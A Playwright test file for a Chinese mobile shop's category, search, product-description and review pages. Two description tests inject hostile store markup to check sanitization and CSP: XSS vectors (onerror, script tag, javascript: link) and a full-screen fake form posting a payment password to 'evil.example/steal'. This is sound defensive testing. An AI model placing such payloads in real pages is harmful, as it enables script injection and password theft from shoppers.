import { expect, test } from './fixtures';

test.describe('categories', () => {
  test('brands first, then a category opens its levels and a heading its product list', async ({
    page,
    shop,
  }) => {
    await page.goto(shop.url('tmpl/product_first_categroy'));
    const left = page.locator('#categroy-left');
    await expect(left.getByRole('button', { name: '品牌推荐' })).toHaveAttribute('aria-pressed', 'true');
    await expect(page.locator('#categroy-right').getByRole('link', { name: '声澜' })).toBeVisible();
    await expect(page.locator('#categroy-loading')).toBeHidden();
    expect(await shop.calls('goods_class')).toHaveLength(1);
    expect(await shop.calls('brand', 'recommend_list')).toHaveLength(1);

    await left.getByRole('button', { name: '数码家电' }).click();
    await expect(left.getByRole('button', { name: '数码家电' })).toHaveAttribute('aria-pressed', 'true');
    const right = page.locator('#categroy-right');
    await expect(right.getByRole('link', { name: '手机', exact: true })).toBeVisible();
    await expect(right.getByRole('link', { name: '蓝牙耳机' })).toBeVisible();
    await page.screenshot({ path: 'test-results/browse-categories.png' });

    await right.getByRole('link', { name: '耳机音响' }).click();
    await expect(page).toHaveURL(/product_list\.html\?gc_id=22$/);
    await expect(page.locator('#product_list .pl-item').first()).toBeVisible();
    expect((await shop.calls('goods', 'goods_list')).at(-1)?.query).toMatchObject({ gc_id: '22' });
  });

  test('the second level unfolds a child once and folds it again, "全部商品" opens its list', async ({
    page,
    shop,
  }) => {
    await page.goto(shop.url('tmpl/product_second_categroy', 'gc_id=2'));
    await expect(page.locator('#header')).toContainText('商品分类');
    const child = page.getByRole('button', { name: '耳机音响' });
    await expect(child).toBeVisible();
    await expect(page.locator('main')).not.toContainText('分类数据读取中');
    await child.click();
    await expect(page.getByRole('link', { name: '全部商品' })).toBeVisible();
    await expect(page.getByRole('link', { name: '音箱' })).toBeVisible();
    await page.screenshot({ path: 'test-results/browse-second.png' });
    await child.click();
    await expect(page.getByRole('link', { name: '全部商品' })).toBeHidden();
    await child.click();
    expect((await shop.calls('goods_class')).filter((c) => c.query.gc_id === '22')).toHaveLength(1);
    await page.getByRole('link', { name: '全部商品' }).click();
    await expect(page).toHaveURL(/product_list\.html\?gc_id=22$/);
    await expect(page.locator('#product_list .pl-item').first()).toBeVisible();
  });

  test('a failed second level says so, without the loading row', async ({ page, shop }) => {
    await shop.fault({ act: 'goods_class', kind: 'error', message: '分类不存在' });
    await page.goto(shop.url('tmpl/product_second_categroy', 'gc_id=2'));
    await expect(page.locator('#categroy-children')).toHaveText('分类读取失败');
  });
});

test.describe('search', () => {
  test('a search from the history, one from a suggestion, and the history cleared for good', async ({
    page,
    shop,
  }) => {
    await page.goto(shop.url('tmpl/search'));
    await expect(page.locator('#keyword')).toBeFocused();
    await expect(page.locator('#search-hot').getByRole('link', { name: '坚果' })).toBeVisible();
    await expect(page.locator('#search-his li')).toHaveCount(0);
    await page.locator('#keyword').fill('脐橙');
    await page.getByRole('button', { name: '搜索' }).click();
    await expect(page.locator('#product_list .pl-item').first()).toContainText('赣南脐橙');

    await page.goto(shop.url('tmpl/search'));
    await expect(page.locator('#search-his').getByRole('link', { name: '脐橙' })).toBeVisible();
    await page.screenshot({ path: 'test-results/browse-search.png' });
    await page.locator('#search-his').getByRole('link', { name: '脐橙' }).click();
    await expect(page).toHaveURL(/product_list\.html\?keyword=%E8%84%90%E6%A9%99$/);
    await expect(page.locator('#product_list .pl-item').first()).toContainText('赣南脐橙');

    await page.goto(shop.url('tmpl/search'));
    await page.locator('#keyword').fill('耳');
    const suggest = page.locator('#search-suggest');
    await expect(suggest.getByRole('link', { name: '降噪耳机' })).toBeVisible();
    await page.screenshot({ path: 'test-results/browse-suggest.png' });
    await suggest.getByRole('link', { name: '降噪耳机' }).click();
    await expect(page).toHaveURL(/product_list\.html\?keyword=/);
    await expect(page.locator('#keyword')).toHaveText('降噪耳机');

    // Newest first; "清空历史" removes the history, and it does not come back.
    await page.goto(shop.url('tmpl/search'));
    await expect(page.locator('#search-his li')).toHaveText(['降噪耳机', '脐橙']);
    await page.getByRole('button', { name: '清空历史' }).click();
    await expect(page.locator('#search-his li')).toHaveCount(0);
    expect((await page.context().cookies()).find((c) => c.name === 'hisSearch')).toBeUndefined();
    await page.reload();
    await expect(page.locator('#search-hot li').first()).toBeVisible();
    await expect(page.locator('#search-his li')).toHaveCount(0);
  });

  test('a slow suggestion reply for an older text never replaces the newer one', async ({ page, shop }) => {
    await page.goto(shop.url('tmpl/search'));
    await expect(page.locator('#search-hot li').first()).toBeVisible();
    await shop.fault({ act: 'goods', op: 'auto_complete', kind: 'delay', ms: 1500, times: 1 });
    await page.locator('#keyword').fill('耳');
    await page.locator('#keyword').fill('音箱');
    const suggest = page.locator('#search-suggest');
    await expect(suggest.getByRole('link', { name: '音箱' }).first()).toBeVisible();
    await page.waitForTimeout(1800);
    await expect(suggest.getByRole('link', { name: '降噪耳机' })).toHaveCount(0);
    await expect(suggest.getByRole('link', { name: '音箱' }).first()).toBeVisible();

    await page.locator('#keyword').fill('   ');
    await expect(suggest).toBeHidden();
  });

  test('an empty search opens every goods', async ({ page, shop }) => {
    await page.goto(shop.url('tmpl/search'));
    await page.evaluate(() => {
      (document.getElementById('keyword') as HTMLInputElement).value = '';
    });
    await page.getByRole('button', { name: '搜索', exact: true }).click();
    await expect(page).toHaveURL(/product_list\.html\?keyword=/);
    await expect(page.locator('#product_list .pl-item').first()).toBeVisible();
  });
});

test.describe('product description', () => {
  test('the store description shows its pictures and table', async ({ page, shop }) => {
    await page.goto(shop.url('tmpl/product_info', 'goods_id=1007'));
    await expect(page.locator('#goods-tabs a[aria-current="page"]')).toHaveText('详情');
    await expect(page.locator('#goods-body table')).toContainText('七天无理由退货');
    await expect(page.locator('#goods-body img')).toBeVisible();
    await page.screenshot({ path: 'test-results/browse-info.png' });
    expect(await shop.calls('goods', 'goods_body')).toHaveLength(1);
  });

  test('markup with a handler and a script shows its harmless parts and runs nothing', async ({
    page,
    shop,
  }) => {
    await shop.fault({
      act: 'goods',
      op: 'goods_body',
      kind: 'reply',
      body: '<p id="safe">说明</p><img src="x" onerror="window.__ran=1"><script>window.__ran=2</script><a href="javascript:window.__ran=3">点</a>',
    });
    await page.goto(shop.url('tmpl/product_info', 'goods_id=1007'));
    await expect(page.locator('#safe')).toHaveText('说明');
    await expect(page.locator('#goods-body img')).not.toHaveAttribute('onerror', /.*/);
    await expect(page.locator('#goods-body script')).toHaveCount(0);
    await expect(page.locator('#goods-body a')).not.toHaveAttribute('href', /.*/);
    await page.locator('#goods-body a').click();
    expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
  });

  test('store markup can neither hide the screen nor lay a fake form over it', async ({ page, shop }) => {
    await shop.fault({
      act: 'goods',
      op: 'goods_body',
      kind: 'reply',
      body:
        '<p id="safe">说明</p><style>body{display:none}</style>' +
        '<form action="https://evil.example/steal" method="post" style="position:fixed;inset:0;z-index:99999;background:#fff">' +
        '<p>请重新输入支付密码</p><input type="password" name="pwd"><button>确定</button></form>' +
        '<div id="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">请重新输入支付密码</div>' +
        '<table><tr><td>尺码</td></tr></table>',
    });
    await page.goto(shop.url('tmpl/product_info', 'goods_id=1007'));
    await expect(page.locator('#safe')).toBeVisible();
    await expect(page.locator('#goods-body td')).toHaveText('尺码');
    await expect(page.locator('#goods-body :is(style, form, input, button)')).toHaveCount(0);
    await expect(page.locator('#goods-tabs a[aria-current="page"]')).toBeVisible();
    // The cover stays inside the description's box: the tabs above and the footer below are
    // what a touch there reaches.
    const reached = async (selector: string) => {
      const el = page.locator(selector);
      await el.scrollIntoViewIfNeeded();
      const b = (await el.boundingBox())!;
      return page.evaluate(([x, y, sel]) => document.elementFromPoint(x, y)?.closest(sel) !== null, [
        b.x + b.width / 2,
        b.y + b.height / 2,
        selector,
      ] as const);
    };
    expect(await reached('#goods-tabs a[aria-current="page"]')).toBe(true);
    expect(await reached('#footer')).toBe(true);
    const cover = (await page.locator('#cover').boundingBox())!;
    const body = (await page.locator('#goods-body').boundingBox())!;
    expect(cover.y).toBeGreaterThanOrEqual(body.y);
    expect(cover.y + cover.height).toBeLessThanOrEqual(body.y + body.height + 1);
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain("form-action 'self'");
    await page.evaluate(() => window.scrollTo(0, 0));
    await page.screenshot({ path: 'test-results/browse-info-hostile.png' });
  });

  test('a refusal is told in the red box', async ({ page, shop }) => {
    await page.goto(shop.url('tmpl/product_info', 'goods_id=9999'));
    await expect(page.locator('.s-dialog-content')).toHaveText('商品不存在或已下架');
    await expect(page.locator('#goods-body')).toBeEmpty();
  });
});

test.describe('evaluations', () => {
  test('page to the end, then a filter lists only its evaluations from its first page', async ({
    page,
    shop,
  }) => {
    await page.goto(shop.url('tmpl/product_eval_list', 'goods_id=1007'));
    await expect(page.locator('#goods-tabs a[aria-current="page"]')).toHaveText('评价');
    const tabs = page.locator('#eval-tabs');
    await expect(tabs.getByRole('button', { name: '全部评价' })).toHaveAttribute('aria-pressed', 'true');
    const items = page.locator('#eval-list .eval-item');
    await expect(items).toHaveCount(10);
    await expect(page.locator('#eval-list .loading')).toHaveText('数据读取中');
    await page.screenshot({ path: 'test-results/browse-evaluations.png' });
    await page.evaluate(() => window.scrollTo(0, document.documentElement.scrollHeight));
    await expect(items).toHaveCount(19);
    await expect(page.locator('#eval-list .loading')).toHaveCount(0);
    await expect(page.locator('#footer .footer-links')).toBeVisible();
    const firsts = (await shop.calls('goods', 'goods_evaluate')).map((c) => c.query.curpage);
    expect(firsts).toEqual(['1', '2']);

    await tabs.getByRole('button', { name: '差评' }).click();
    await expect(tabs.getByRole('button', { name: '差评' })).toHaveAttribute('aria-pressed', 'true');
    await expect(items.first().locator('.eval-stars')).toHaveAttribute('aria-label', /^[12]星$/);
    const stars = await items
      .locator('.eval-stars')
      .evaluateAll((els) => els.map((e) => e.getAttribute('aria-label')));
    expect(stars.length).toBeGreaterThan(0);
    expect(stars.every((s) => s === '1星' || s === '2星')).toBe(true);
    const last = (await shop.calls('goods', 'goods_evaluate')).at(-1);
    expect(last?.query).toMatchObject({ goods_id: '1007', type: '3', curpage: '1' });
  });

  test('a picture opens the viewer, whose carousel turns by itself, and closes', async ({
    a11y,
    page,
    shop,
  }) => {
    await page.goto(shop.url('tmpl/product_eval_list', 'goods_id=1007'));
    const first = page.locator('#eval-list .eval-item').first();
    await first.getByRole('button', { name: '查看大图 1/2' }).click();
    const viewer = page.getByRole('dialog', { name: '评价图片' });
    await expect(viewer).toBeVisible();
    await expect(viewer.locator('.eval-viewer-dots li')).toHaveCount(2);
    await a11y('picture viewer');
    await expect(viewer.locator('.eval-viewer-dots li').nth(0)).toHaveClass('cur');
    await expect(viewer.getByRole('img', { name: '评价图片 1/2' })).toBeInViewport();
    await page.screenshot({ path: 'test-results/browse-eval-viewer.png' });
    await expect(viewer.locator('.eval-viewer-dots li').nth(1)).toHaveClass('cur', { timeout: 5000 });
    await viewer.getByRole('button', { name: '关闭' }).click();
    await expect(viewer).toBeHidden();
  });

  test('a goods without evaluations says so, with the footer below', async ({ page, shop }) => {
    await page.goto(shop.url('tmpl/product_eval_list', 'goods_id=1024'));
    await expect(page.locator('.eval-empty')).toContainText('该商品未收到任何评价');
    await expect(page.locator('.eval-empty')).toContainText('期待您的购买与评论！');
    await expect(page.locator('#footer .footnav')).toBeVisible();
    expect(await shop.calls('goods', 'goods_evaluate')).toHaveLength(1);
  });
});
